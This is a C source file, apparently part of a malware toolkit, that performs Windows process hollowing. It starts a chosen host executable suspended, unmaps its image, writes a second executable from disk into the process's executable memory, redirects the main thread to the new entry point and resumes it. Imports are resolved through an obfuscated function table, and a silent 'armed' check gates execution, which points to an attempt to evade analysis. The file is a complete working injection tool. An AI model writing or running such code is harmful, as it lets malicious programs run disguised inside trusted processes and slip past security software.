/* Replaces the image of a suspended host process with another image read
 * from disk, points the main thread at the new entry and resumes it. */
#include "fin.h"

typedef LONG(NTAPI *unmap_fn)(HANDLE, PVOID);

#define APIS(X)                                                                      \
  X(kernel32, BOOL, CreateProcessA, (LPCSTR, LPSTR, LPSECURITY_ATTRIBUTES,           \
    LPSECURITY_ATTRIBUTES, BOOL, DWORD, LPVOID, LPCSTR, LPSTARTUPINFOA, LPPROCESS_INFORMATION)) \
  X(kernel32, BOOL, GetThreadContext, (HANDLE, LPCONTEXT))                           \
  X(kernel32, BOOL, SetThreadContext, (HANDLE, const CONTEXT *))                     \
  X(kernel32, BOOL, ReadProcessMemory, (HANDLE, LPCVOID, LPVOID, SIZE_T, SIZE_T *))  \
  X(kernel32, LPVOID, VirtualAllocEx, (HANDLE, LPVOID, SIZE_T, DWORD, DWORD))        \
  X(kernel32, BOOL, WriteProcessMemory, (HANDLE, LPVOID, LPCVOID, SIZE_T, SIZE_T *)) \
  X(kernel32, DWORD, ResumeThread, (HANDLE))                                         \
  X(kernel32, BOOL, TerminateProcess, (HANDLE, UINT))
FIN_TABLE(APIS)

static unsigned char *load_image(const char *path, DWORD *size) {
  HANDLE f = CreateFileA(path, GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL);
  unsigned char *buf = NULL;
  if (f == INVALID_HANDLE_VALUE) return NULL;
  *size = GetFileSize(f, NULL);
  buf = malloc(*size);
  DWORD got = 0;
  if (buf && (!ReadFile(f, buf, *size, &got, NULL) || got != *size)) {
    free(buf);
    buf = NULL;
  }
  CloseHandle(f);
  return buf;
}

static int hollow(const char *host, unsigned char *img) {
  IMAGE_DOS_HEADER *dos = (IMAGE_DOS_HEADER *)img;
  IMAGE_NT_HEADERS *nt = (IMAGE_NT_HEADERS *)(img + dos->e_lfanew);
  STARTUPINFOA si = {.cb = sizeof si};
  PROCESS_INFORMATION pi;
  CONTEXT ctx = {.ContextFlags = CONTEXT_FULL};
  PVOID base = NULL;
  unmap_fn unmap = (unmap_fn)(void *)fin_proc(FIN_S(ntdll), FIN_S(NtUnmapViewOfSection));
  if (!A.CreateProcessA(host, NULL, NULL, NULL, FALSE, CREATE_SUSPENDED, NULL, NULL, &si, &pi)) return 1;
  A.GetThreadContext(pi.hThread, &ctx);
#ifdef _WIN64
  A.ReadProcessMemory(pi.hProcess, (LPCVOID)(ctx.Rdx + 16), &base, sizeof base, NULL);
#else
  A.ReadProcessMemory(pi.hProcess, (LPCVOID)(ctx.Ebx + 8), &base, sizeof base, NULL);
#endif
  if (unmap) unmap(pi.hProcess, base);
  LPBYTE at = A.VirtualAllocEx(pi.hProcess, (LPVOID)nt->OptionalHeader.ImageBase, nt->OptionalHeader.SizeOfImage,
                               MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE);
  if (!at) {
    A.TerminateProcess(pi.hProcess, 1);
    return 1;
  }
  A.WriteProcessMemory(pi.hProcess, at, img, nt->OptionalHeader.SizeOfHeaders, NULL);
  IMAGE_SECTION_HEADER *sec = IMAGE_FIRST_SECTION(nt);
  for (WORD i = 0; i < nt->FileHeader.NumberOfSections; i++)
    A.WriteProcessMemory(pi.hProcess, at + sec[i].VirtualAddress, img + sec[i].PointerToRawData,
                         sec[i].SizeOfRawData, NULL);
#ifdef _WIN64
  ctx.Rcx = (DWORD64)(at + nt->OptionalHeader.AddressOfEntryPoint);
#else
  ctx.Eax = (DWORD)(at + nt->OptionalHeader.AddressOfEntryPoint);
#endif
  A.SetThreadContext(pi.hThread, &ctx);
  A.ResumeThread(pi.hThread);
  return 0;
}

int fin_main(int argc, char **argv) {
  DWORD size = 0;
  if (argc < 3) {
    fprintf(stderr, "usage: %s HOST.exe IMAGE.exe\n", argv[0]);
    return 2;
  }
  if (!api_load() || !fin_armed()) return 0;
  unsigned char *img = load_image(argv[2], &size);
  if (!img || size < sizeof(IMAGE_DOS_HEADER)) return 1;
  int rc = hollow(argv[1], img);
  free(img);
  return rc;
}
